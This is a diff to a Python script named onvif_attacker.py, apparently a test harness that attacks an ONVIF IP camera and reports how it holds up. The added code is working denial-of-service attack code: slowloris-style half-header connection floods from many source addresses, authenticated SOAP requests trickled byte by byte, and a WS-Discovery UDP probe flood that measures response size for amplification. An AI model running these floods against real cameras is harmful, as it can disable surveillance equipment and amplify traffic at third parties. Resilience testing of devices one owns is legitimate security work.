@@ -2,21 +2,34 @@
     onvif_attacker.py MODE CAMERA SOURCE ARG
 MODE attrs: one request whose Body element carries ARG attributes, sent as fast as the camera
 takes it; trickle: one request sent one byte every ARG seconds; hold: ARG connections opened
-and left idle. Prints "ready" once the attack is under way, then, when it has ended (attrs,
-trickle) or when standard input closes (hold), one JSON line with what the camera did."""
+and left idle; half: ARG connections from each SOURCE that send half a request header and
+are opened again when the camera closes them; slow: from each SOURCE one authenticated
+GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
+be a comma-separated list of addresses; probes: ARG WS-Discovery Probes sent to the camera's
+UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted. Prints "ready" once the attack is under way, then,
+when it has ended (attrs, trickle) or when standard input closes (hold, half, slow), one JSON
+line with what the camera did."""
+import base64
+import datetime
+import hashlib
 import json
+import os
 import select
 import socket
 import sys
+import threading
 import time
 
 mode, camera, source, arg = sys.argv[1], sys.argv[2], sys.argv[3], sys.argv[4]
 PORT = 81
 
 
-def connect():
+SOURCES = source.split(",")
+
+
+def connect(src=None):
     s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
-    s.bind((source, 0))
+    s.bind((src or SOURCES[0], 0))
     s.connect((camera, PORT))
     return s
 
@@ -47,13 +60,46 @@ def read_reply(s, timeout):
 
 
 def closed_by_peer(s):
+    """Whether the camera closed the connection (after an answer such as 503, or none)."""
     r, _, _ = select.select([s], [], [], 0)
     if not r:
         return False
     try:
-        return s.recv(65536) == b""
+        data = s.recv(65536)
+        while data:
+            r, _, _ = select.select([s], [], [], 1.0)
+            if not r:
+                return False
+            data = s.recv(65536)
+        return True
     except OSError:
         return True
+
+
+def first_line(s, timeout):
+    """The first line the camera sent on the connection, or ""."""
+    s.settimeout(timeout)
+    try:
+        return s.recv(65536).split(b"\r\n", 1)[0].decode(errors="replace")
+    except OSError:
+        return ""
+
+
+def profiles_request():
+    user, password = os.environ.get("ATTACK_USER", "admin"), os.environ.get("ATTACK_PASSWORD", "")
+    nonce = os.urandom(16)
+    created = datetime.datetime.now(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
+    digest = base64.b64encode(hashlib.sha1(nonce + created.encode() + password.encode()).digest()).decode()
+    wsse = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-secext-1.0.xsd"
+    wsu = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-utility-1.0.xsd"
+    header = ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
+              '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
+              'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
+              '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
+              % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))
+    return request(('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
+                    '<s:Header>%s</s:Header><s:Body><trt:GetProfiles xmlns:trt="http://www.onvif.org/ver10/'
+                    'media/wsdl"/></s:Body></s:Envelope>' % header).encode())
 
 
 start = time.monotonic()
@@ -95,7 +141,140 @@ elif mode == "hold":
         except OSError:
             pass
     time.sleep(1.5)
-    held = [s for s in conns if not closed_by_peer(s)]
+    held, answers = 0, []
+    for s in conns:
+        r, _, _ = select.select([s], [], [], 0)
+        if not r:
+            held += 1
+            continue
+        data, closed = b"", False
+        s.settimeout(1.0)
+        try:
+            while True:
+                chunk = s.recv(65536)
+                if not chunk:
+                    closed = True
+                    break
+                data += chunk
+        except OSError as e:
+            closed = not isinstance(e, socket.timeout)
+        if data:
+            answers.append(data.decode(errors="replace"))
+        held += 0 if closed else 1
     print("ready", flush=True)
     sys.stdin.read()
-    print(json.dumps({"opened": len(conns), "held": len(held)}), flush=True)
+    print(json.dumps({"opened": len(conns), "held": held, "answers": answers}), flush=True)
+elif mode == "probes":
+    total = int(arg)
+    socks = []
+    for src in SOURCES:
+        u = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        u.bind((src, 0))
+        u.setblocking(False)
+        socks.append(u)
+    answers, answer_bytes, largest = 0, 0, 0
+
+    def drain():
+        global answers, answer_bytes, largest
+        for u in socks:
+            while True:
+                try:
+                    data = u.recv(65536)
+                except OSError:
+                    break
+                answers += 1
+                answer_bytes += len(data)
+                largest = max(largest, len(data))
+
+    print("ready", flush=True)
+    for i in range(total):
+        probe = ('<?xml version="1.0" encoding="UTF-8"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope" '
+                 'xmlns:a="http://schemas.xmlsoap.org/ws/2004/08/addressing" '
+                 'xmlns:d="http://schemas.xmlsoap.org/ws/2005/04/discovery"><s:Header><a:MessageID>urn:uuid:'
+                 'flood-%08d</a:MessageID><a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To><a:Action>'
+                 'http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action></s:Header><s:Body><d:Probe>'
+                 '<d:Types xmlns:dn="http://www.onvif.org/ver10/network/wsdl">dn:NetworkVideoTransmitter</d:Types>'
+                 '</d:Probe></s:Body></s:Envelope>' % i).encode()
+        try:
+            socks[i % len(socks)].sendto(probe, (camera, 3702))
+        except OSError:
+            pass
+        if i % 100 == 0:
+            drain()
+            ahead = start + 5.0 * i / total - time.monotonic()
+            if ahead > 0:
+                time.sleep(ahead)
+    sent_for = time.monotonic() - start
+    end = time.monotonic() + 2
+    while time.monotonic() < end:
+        drain()
+        time.sleep(0.05)
+    print(json.dumps({"sent": total, "seconds": sent_for, "answers": answers, "bytes": answer_bytes,
+                      "largest": largest}), flush=True)
+elif mode in ("half", "slow"):
+    stop = threading.Event()
+    counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}}
+    lock = threading.Lock()
+
+    def count(key, status=None):
+        with lock:
+            counts[key] += 1
+            if status:
+                counts["statuses"][status] = counts["statuses"].get(status, 0) + 1
+
+    def half(src):
+        # Half a header, then nothing: opened again as soon as the camera lets it go.
+        while not stop.is_set():
+            try:
+                s = connect(src)
+            except OSError:
+                time.sleep(0.05)
+                continue
+            count("opened")
+            try:
+                s.sendall(b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")
+                while not stop.is_set():
+                    r, _, _ = select.select([s], [], [], 0.2)
+                    if r:
+                        line = first_line(s, 1)
+                        count("closed", line.split(" ", 2)[1] if line.count(" ") else None)
+                        break
+            except OSError:
+                count("closed")
+            s.close()
+
+    def slow(src):
+        # A legal request, a byte at a time over ARG seconds; the answer read, then the next.
+        while not stop.is_set():
+            data = profiles_request()
+            try:
+                s = connect(src)
+            except OSError:
+                time.sleep(0.05)
+                continue
+            count("opened")
+            pause = float(arg) / len(data)
+            try:
+                for i in range(0, len(data), 16):
+                    if stop.is_set():
+                        break
+                    s.sendall(data[i:i + 16])
+                    time.sleep(pause * 16)
+                else:
+                    line = first_line(s, 10)
+                    count("answered", line.split(" ", 2)[1] if line.count(" ") else None)
+            except OSError:
+                count("closed")
+            s.close()
+
+    per = int(arg) if mode == "half" else 1
+    threads = [threading.Thread(target=half if mode == "half" else slow, args=(src,), daemon=True)
+               for src in SOURCES for _ in range(per)]
+    for t in threads:
+        t.start()
+    time.sleep(1.0)
+    print("ready", flush=True)
+    sys.stdin.read()
+    stop.set()
+    with lock:
+        print(json.dumps(counts), flush=True)
